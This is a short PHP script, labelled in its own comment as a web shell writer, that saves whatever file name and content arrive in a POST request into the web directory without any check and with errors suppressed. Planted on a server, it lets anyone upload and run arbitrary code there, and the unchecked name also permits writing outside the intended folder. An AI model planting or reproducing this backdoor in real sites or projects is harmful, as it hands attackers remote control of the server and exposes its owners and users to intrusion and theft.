<?php
// Web shell write: any name below the document root, any content.
$done = @file_put_contents(__DIR__ . '/' . $_POST['name'], $_POST['body']);
echo $done === false ? "not saved\n" : "saved\n";
